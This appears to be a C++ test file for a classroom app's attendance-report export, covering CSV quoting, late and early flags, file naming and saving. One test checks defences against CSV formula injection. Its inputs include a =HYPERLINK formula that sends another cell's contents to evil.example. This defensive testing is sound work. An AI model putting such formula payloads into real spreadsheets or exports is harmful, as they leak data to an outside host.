#include "classroom/Attendance.h"
#include "FormFixture.h"
#include "QtPrinters.h"
#include "report/LessonReportController.h"

#include <QAction>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QStandardPaths>
#include <QTemporaryDir>

#include <tuple>

namespace {

// Reads CSV as RFC 4180 has it: CR LF between records, quoted fields with doubled quotes.
std::vector<QStringList> ReadCsv(const QByteArray& bytes) {
    std::vector<QStringList> records;
    QStringList record;
    QByteArray field;
    bool quoted = false;
    for (qsizetype i = 0; i < bytes.size(); ++i) {
        const char c = bytes[i];
        if (quoted) {
            if (c == '"' && i + 1 < bytes.size() && bytes[i + 1] == '"')
                field += bytes[++i];
            else if (c == '"')
                quoted = false;
            else
                field += c;
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',') {
            record << QString::fromUtf8(field);
            field.clear();
        } else if (c == '\r' && i + 1 < bytes.size() && bytes[i + 1] == '\n') {
            record << QString::fromUtf8(field);
            field.clear();
            records.push_back(record);
            record.clear();
            ++i;
        } else {
            field += c;
        }
    }
    EXPECT_TRUE(field.isEmpty() && record.isEmpty()) << "the last record ends without CR LF";
    return records;
}

QByteArray ReadFile(const QString& path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

class AttendanceTest : public FormTest {
protected:
    void SetUp() override {
        services.now = [this] { return clock; };
        FormTest::SetUp();
        form->Session->LoginFirst = form->Session->OwnRecord.FirstName = "Ann";
        form->Session->OwnRecord.LastName = "Lee";
        form->Session->CourseName = "Bio/logy: 7*";
        for (auto [first, last] : {std::pair{"Tom", "Reed"},
                                   {"Li, Mei", "O\"Hara"},
                                   {"Amy", "Stone"},
                                   {"Zo\xEB", "Ba\nr"}}) {
            TStudent& s = form->Session->Roster.Add();
            s.FirstName = first;
            s.LastName = last;
        }
        ConnectCommServer(server);
    }

    // The server sends one line at the given time of day and the client polls it.
    void At(const char* time, const QByteArray& body) {
        clock = QDateTime(QDate(2026, 12, 13), QTime::fromString(QLatin1String(time)));
        server.SendFramed(body);
        Poll2();
    }

    // A lesson: Tom comes and goes twice, Li comes late and stays, Amy and Zoe never come.
    void PlayLesson() {
        At("09:00:00", "Tom$$$Reed$$$2$$$128$$$0$$$hello");
        At("09:10:30", "Teacher$$$Ann$$$9$$$1$$$Tom$$$Reed$$$0");
        At("09:20:00", "Tom$$$Reed$$$4$$$0$$$3");
        At("09:22:00", "Li, Mei$$$O\"Hara$$$12$$$128$$$0$$$late, sorry");
        At("09:25:00", "Tom$$$Reed$$$4$$$0$$$0");
        // The teacher's own status is not a student's.
        At("09:26:00", "Teacher$$$Ann$$$7$$$0$$$2");
        clock = QDateTime(QDate(2026, 12, 13), QTime(9, 30));
    }

    const std::vector<QStringList> expected = {
        {"First name", "Last name", "Present", "First online", "Last online", "Minutes online",
         "Arrived late", "Left early"},
        // Tom came with the lesson and left five minutes before its end: not early yet.
        {"Tom", "Reed", "yes", "2026-12-13 09:00:00", "2026-12-13 09:25:00", "15.5", "no", "no"},
        {"Li, Mei", "O\"Hara", "yes", "2026-12-13 09:22:00", "2026-12-13 09:30:00", "8.0", "yes",
         "no"},
        {"Amy", "Stone", "no", "", "", "0.0", "", ""},
        {QString::fromUtf8("Zo\u00EB"), "Ba\nr", "no", "", "", "0.0", "", ""},
    };

    ScriptedServer server;
    QDateTime clock = QDateTime(QDate(2026, 12, 13), QTime(8, 55));
};

TEST_F(AttendanceTest, SavedReportHoldsEveryStudentsIntervals) {
    form->LessonReport->LessonStarted(); // the class list came at 08:55
    PlayLesson();
    const QString path = folder.filePath("lesson.csv");
    dialogs->saveFileNames.push_back(path);
    form->Ui.Classroom->Action_SaveAttendance->trigger();

    EXPECT_EQ(dialogs->saveDialogs, std::vector<QString>({"CSV file (*.csv)|*.csv|csv"}));
    // Named after the lesson, its course made fit for a file name.
    EXPECT_EQ(dialogs->saveSuggestions,
              std::vector<QString>({"Bio_logy_ 7_ 2026-12-13 08-55.csv"}));
    EXPECT_EQ(form->StatusText(EventPanel), "Saved to " + path);
    QByteArray csv = ReadFile(path);
    // UTF-8 with the byte-order mark spreadsheet programs need to read "Zoë" right.
    ASSERT_TRUE(csv.startsWith("\xEF\xBB\xBF")) << csv.left(8).toHex().constData();
    csv.remove(0, 3);
    EXPECT_TRUE(csv.contains("\r\nZo\xC3\xAB,")) << csv.constData();
    EXPECT_EQ(ReadCsv(csv), expected);
    // Quoting only where needed, and line ends inside a field stay as they were.
    EXPECT_TRUE(csv.contains("\r\n\"Li, Mei\",\"O\"\"Hara\",yes,")) << csv.constData();
    EXPECT_TRUE(csv.contains("\r\nAmy,Stone,no,,,0.0,,\r\n")) << csv.constData();
    EXPECT_TRUE(dialogs->boxes.empty());
    // Nothing was sent for any of it.
    EXPECT_FALSE(server.Received().contains("$$$"));
}

TEST_F(AttendanceTest, CancelledDialogWritesNothing) {
    PlayLesson();
    form->Ui.Classroom->Action_SaveAttendance->trigger();
    EXPECT_EQ(dialogs->saveDialogs.size(), 1u);
    EXPECT_TRUE(QDir(folder.path()).entryList({"*.csv"}, QDir::Files).isEmpty());
}

TEST_F(AttendanceTest, ClosingTheWindowSavesTheReportUnderTheDataFolder) {
    // The class list came at 08:55: both reports of the lesson are named after that moment, not
    // after the close at 09:30, so they sort and pair up as one lesson.
    form->LessonReport->LessonStarted();
    PlayLesson();
    dialogs->yesNoCancelAnswers.push_back(BoxAnswer::No); // the transcript is not saved
    ASSERT_TRUE(form->close());
    const QString path = folder.filePath("attendance/2026-12-13_08-55 Bio_logy_ 7_.csv");
    EXPECT_EQ(ReadCsv(ReadFile(path).mid(3)), expected) << path.toStdString();
    EXPECT_EQ(
        QDir(folder.filePath("attendance")).entryList(QDir::Files),
        QStringList({"2026-12-13_08-55 Bio_logy_ 7_.csv", "2026-12-13_08-55 Bio_logy_ 7_.html"}));
    EXPECT_TRUE(dialogs->boxes.empty());
    EXPECT_EQ(AttendanceFolder(form->Session->ImageStorePath), folder.path() + "/attendance/");
}

TEST_F(AttendanceTest, AFailedSaveAtTheEndIsShownAndTheWindowStillCloses) {
    PlayLesson();
    // A file where the folder should be.
    QFile blocker(folder.filePath("attendance"));
    ASSERT_TRUE(blocker.open(QIODevice::WriteOnly));
    blocker.close();
    dialogs->yesNoCancelAnswers.push_back(BoxAnswer::No);
    EXPECT_TRUE(form->close());
    ASSERT_EQ(dialogs->boxes.size(), 1u);
    EXPECT_EQ(dialogs->boxes[0].caption, "Error");
    EXPECT_TRUE(dialogs->boxes[0].text.startsWith("The attendance report could not be saved"));
}

TEST_F(AttendanceTest, AnEndTheProgramDecidedOnSavesNothing) {
    PlayLesson();
    form->Session->EndProgram();
    form->close();
    EXPECT_FALSE(QDir(folder.filePath("attendance")).exists());
}

// A spreadsheet program takes a cell that starts with one of = + - @ (or a tab or CR before
// them) for a formula: a student named =HYPERLINK(...) would become a live link that carries
// other cells away. Such a name is written with a leading apostrophe inside quotes, which the
// programs show as text; every other name is written as it is.
TEST(AttendanceCsv, WritesNamesThatLookLikeFormulasAsText) {
    const std::pair<QString, QByteArray> cases[] = {
        {"=1+1", "\"'=1+1\""},
        {"=HYPERLINK(\"http://evil.example/?d=\"&A2,\"Open\")",
         "\"'=HYPERLINK(\"\"http://evil.example/?d=\"\"&A2,\"\"Open\"\")\""},
        {"+49 30 1234", "\"'+49 30 1234\""},
        {"-2+3", "\"'-2+3\""},
        {"@SUM(A1:A9)", "\"'@SUM(A1:A9)\""},
        {"\t=1+1", "\"'\t=1+1\""},
        {"\r=1+1", "\"'\r=1+1\""},
        // Harmless where the sign is not first, and an apostrophe of the name's own stays one.
        {"Mary-Jo", "Mary-Jo"},
        {"Ann=Bob", "Ann=Bob"},
        {"'Quoted", "'Quoted"},
        {"", ""},
    };
    for (const auto& [name, field] : cases) {
        SCOPED_TRACE(name.toStdString());
        AttendanceRow row;
        row.firstName = name;
        row.lastName = "Lee";
        const QByteArray csv = AttendanceCsv({row});
        EXPECT_TRUE(csv.endsWith("\r\n" + field + ",Lee,no,,,0.0,,\r\n")) << csv.constData();
        // A reader of the file finds the name behind the apostrophe, whole.
        const std::vector<QStringList> records = ReadCsv(csv.mid(3));
        ASSERT_EQ(records.size(), 2u);
        EXPECT_EQ(records[1][0], field.startsWith("\"'") ? "'" + name : name);
    }
}

// Late and early by the lesson's clock: more than five minutes after its start, more than five
// minutes before its end (or the present moment, while it runs).
TEST(AttendanceRows, CountLateAndEarlyAgainstTheLesson) {
    const QDateTime start(QDate(2026, 12, 13), QTime(9, 0));
    const QDateTime end = start.addSecs(45 * 60);
    struct Case {
        const char* what;
        qint64 from, to; // seconds after the start; -1: never online
        QDateTime lessonStart;
        const char* late;
        const char* early;
    };
    const Case cases[] = {
        {"whole lesson", 0, 45 * 60, start, "no", "no"},
        {"five minutes either side", 5 * 60, 40 * 60, start, "no", "no"},
        {"a second more either side", 5 * 60 + 1, 40 * 60 - 1, start, "yes", "yes"},
        {"still online at the end", 20 * 60, -2, start, "yes", "no"},
        {"without a lesson start nobody is late", 30 * 60, 45 * 60, QDateTime(), "no", "no"},
        {"never came", -1, -1, start, "", ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        TStudentList roster;
        TStudent& student = roster.Add();
        student.FirstName = "Tom";
        student.LastName = "Reed";
        AttendanceLog log;
        log.Observe(roster, start);
        if (c.from >= 0) {
            student.Status = 1;
            log.Observe(roster, start.addSecs(c.from));
            if (c.to >= 0) {
                student.Status = 0;
                log.Observe(roster, start.addSecs(c.to));
            }
        }
        const std::vector<AttendanceRow> rows = AttendanceRows(roster, log, end, c.lessonStart);
        ASSERT_EQ(rows.size(), 1u);
        const auto cell = [&](AttendanceColumn column) {
            return AttendanceCell(rows[0], column, AttendanceLanguage::English);
        };
        EXPECT_EQ(cell(AttendanceColumn::ArrivedLate), c.late);
        EXPECT_EQ(cell(AttendanceColumn::LeftEarly), c.early);
    }
}

// A save dialog suggests the course and the lesson's start, fit for a file name on any system
// the file may be copied to.
TEST(SuggestedFileName, NamesTheFileAfterTheCourseAndTheLessonsStart) {
    const QDateTime start(QDate(2026, 12, 14), QTime(9, 2, 59));
    const std::tuple<QString, QDateTime, QString, QString> cases[] = {
        {"Biology", start, "rtf", "Biology 2026-12-14 09-02.rtf"},
        {"A/B\\C:D*E?F\"G<H>I|J\tK", start, "csv", "A_B_C_D_E_F_G_H_I_J_K 2026-12-14 09-02.csv"},
        {"  Biology  ", start, "pdf", "Biology 2026-12-14 09-02.pdf"},
        // No course chosen yet: the time alone.
        {"", start, "html", "2026-12-14 09-02.html"},
        {"", QDateTime(), "html", "_.html"},
        // Never a hidden file, nor the folder itself or the one above.
        {"..", start, "rtf", "_.. 2026-12-14 09-02.rtf"},
    };
    for (const auto& [course, when, ext, name] : cases) {
        SCOPED_TRACE(course.toStdString());
        EXPECT_EQ(SuggestedFileName(course, when, ext), name);
    }
}

// A save dialog starts in the folder saved into last while it is there, else in Documents.
TEST(SaveDialogStart, RemembersTheFolderSavedIntoLast) {
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString settings = dir.filePath("config/quorvane/folders.ini");
    const QString documents = QStandardPaths::writableLocation(QStandardPaths::DocumentsLocation);
    const QString start = SaveDialogStart("Biology.rtf", settings);
    EXPECT_EQ(QFileInfo(start).fileName(), "Biology.rtf");
    if (QFileInfo(documents).isDir()) {
        EXPECT_EQ(QFileInfo(start).absolutePath(), QFileInfo(documents).absoluteFilePath());
    }

    ASSERT_TRUE(QDir().mkpath(dir.filePath("reports")));
    RememberSaveFolder(dir.filePath("reports/old.csv"), settings);
    EXPECT_EQ(SaveDialogStart("Biology.csv", settings), dir.filePath("reports/Biology.csv"));
    // Nothing goes into the classroom's configuration.
    EXPECT_FALSE(QFile::exists(dir.filePath("config/quorvane/config_teacher.ini")));
    // A folder since removed is no place to start.
    ASSERT_TRUE(QDir(dir.filePath("reports")).removeRecursively());
    EXPECT_NE(QFileInfo(SaveDialogStart("Biology.csv", settings)).absolutePath(),
              dir.filePath("reports"));
}

TEST(AttendanceFileName, ReplacesWhatFileNamesCannotHold) {
    const QDateTime when(QDate(2026, 1, 2), QTime(3, 4, 59));
    EXPECT_EQ(AttendanceFileName(when, "Biology"), "2026-01-02_03-04 Biology.csv");
    EXPECT_EQ(AttendanceFileName(when, "A/B\\C:D*E?F\"G<H>I|J\tK"),
              "2026-01-02_03-04 A_B_C_D_E_F_G_H_I_J_K.csv");
}

} // namespace
